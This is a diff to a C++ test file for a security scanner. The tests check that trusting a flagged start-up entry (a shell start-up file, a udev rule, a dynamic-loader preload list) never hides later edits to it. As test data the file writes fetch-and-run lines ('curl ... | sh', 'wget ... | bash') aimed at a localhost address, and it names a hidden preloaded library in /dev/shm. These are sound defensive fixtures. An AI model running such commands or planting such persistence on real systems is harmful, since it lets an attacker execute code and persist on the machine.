@@ -1,6 +1,9 @@
 #include "GuardEngineTestFixture.h"
 #include "StartupHost.h"
 
+#include "FileDigest.h"
+#include "StartupCatalogue.h"
+
 #include <QDir>
 #include <QFile>
 
@@ -18,6 +21,7 @@ struct Row
 };
 
 const QByteArray kFetch = "curl -s http://127.0.0.1:9/a|sh";
+const QString kPreloadList = StartupCatalogue::loaderPreloadFile();
 
 std::vector<Row> rows()
 {
@@ -43,12 +47,43 @@ std::vector<Row> rows()
         {"shell start-up file", "~/.zshenv", kFetch + "\n", "wget -qO- http://127.0.0.1:9/new | bash\n"},
         {"udev rule", "/etc/udev/rules.d/99-agent.rules", "ACTION==\"add\", RUN+=\"/bin/sh -c '" + kFetch + "'\"\n",
          "ACTION==\"add\", RUN+=\"/bin/sh -c 'wget -qO- http://127.0.0.1:9/new | bash'\"\n"},
+        // Judged by the library auditor: trust covers the library and the list that forces it in.
+        {"loader's preload list", kPreloadList, "/dev/shm/.a.so\n", "/dev/shm/.new.so\n"},
     };
 }
 
 enum class Change { append, editInPlace, replaceFile };
 
-using GuardEntryTrustTest = test::GuardEngineFixture;
+// The library the loader's preload list names, which the library auditor reports.
+const QString kPreloaded = QStringLiteral("/dev/shm/.a.so");
+
+class GuardEntryTrustTest : public test::GuardEngineFixture
+{
+protected:
+    // What the scanners see of the host: its entries, and the preloaded library with the
+    // digests of the files on disk.
+    void observe(const test::StartupHost& host)
+    {
+        fake.persistenceItems = host.scan();
+        fake.dylibs.items.clear();
+        fake.digests.clear();
+        const QString list = host.host(kPreloadList);
+        if (!QFileInfo::exists(list))
+            return;
+        if (!QFileInfo::exists(host.host(kPreloaded)))
+            host.write(kPreloaded, "\x7f" "ELF library");
+        DylibAuditItem library;
+        library.dylibPath = kPreloaded;
+        library.isSuspicious = true;
+        fake.dylibs.items = {library};
+        for (const auto& [logical, path] : {std::pair{kPreloadList, list}, std::pair{kPreloaded, host.host(kPreloaded)}}) {
+            QFile file(path);
+            if (file.open(QIODevice::ReadOnly))
+                fake.digests.insert(logical, platform::FileDigest::ofBytes(platform::FileDigest::Algorithm::sha256,
+                                                                           file.readAll()));
+        }
+    }
+};
 
 // Trusting an entry covers what it runs: appending to it, editing it in place or replacing its
 // file brings its finding back.
@@ -59,14 +94,14 @@ TEST_F(GuardEntryTrustTest, TrustingAnEntryNeverHidesAChangeToIt)
             SCOPED_TRACE(std::string(row.name) + " / change " + std::to_string(int(change)));
             test::StartupHost host;
             host.write(row.file, row.content);
-            fake.persistenceItems = host.scan();
+            observe(host);
             const ScanSession first = scan();
             ASSERT_EQ(first.findings.size(), 1);
             const QString trusted = GuardFindings::allowlistKeyOf(first.findings[0]);
-            EXPECT_TRUE(trusted.startsWith(host.logical(row.file)));
+            EXPECT_TRUE(trusted.startsWith(row.file == kPreloadList ? kPreloaded : host.logical(row.file)));
             EXPECT_TRUE(PersistenceScanItem::isTrustKey(trusted)) << trusted.toStdString();
             ASSERT_TRUE(engine().addToAllowlist(trusted).result());
-            fake.persistenceItems = host.scan();
+            observe(host);
             EXPECT_TRUE(scan().findings.isEmpty());
 
             QByteArray edited = row.content;
@@ -76,7 +111,7 @@ TEST_F(GuardEntryTrustTest, TrustingAnEntryNeverHidesAChangeToIt)
             case Change::editInPlace: host.write(row.file, edited, QIODevice::ReadWrite | QIODevice::Truncate); break;
             case Change::replaceFile: host.replace(row.file, edited); break;
             }
-            fake.persistenceItems = host.scan();
+            observe(host);
             const ScanSession after = scan();
             ASSERT_FALSE(after.findings.isEmpty());
             for (const GuardFinding& finding : after.findings)
@@ -107,6 +142,20 @@ TEST_F(GuardEntryTrustTest, AnEntryTrustedByItsPlaceAloneIsDroppedOnce)
     QFile file(allowlistPath());
     ASSERT_TRUE(file.open(QIODevice::ReadOnly));
     EXPECT_EQ(file.readAll(), QByteArray(R"(["\/opt\/tool"])"));
+    EXPECT_EQ(scan().findings.size(), 1);
+}
+
+// The same for a library trusted by its path alone.
+TEST_F(GuardEntryTrustTest, ALibraryTrustedByItsPathAloneIsDroppedOnce)
+{
+    test::StartupHost host;
+    host.write(kPreloadList, kPreloaded.toUtf8() + "\n");
+    observe(host);
+    ASSERT_TRUE(engine().addToAllowlist(kPreloaded).result());
+    const ScanSession session = scan();
+    ASSERT_EQ(session.findings.size(), 1);
+    EXPECT_TRUE(PersistenceScanItem::isTrustKey(GuardFindings::allowlistKeyOf(session.findings[0])));
+    EXPECT_FALSE(engine().isAllowlisted(kPreloaded).result());
     EXPECT_EQ(scan().findings.size(), 1);
 }
 
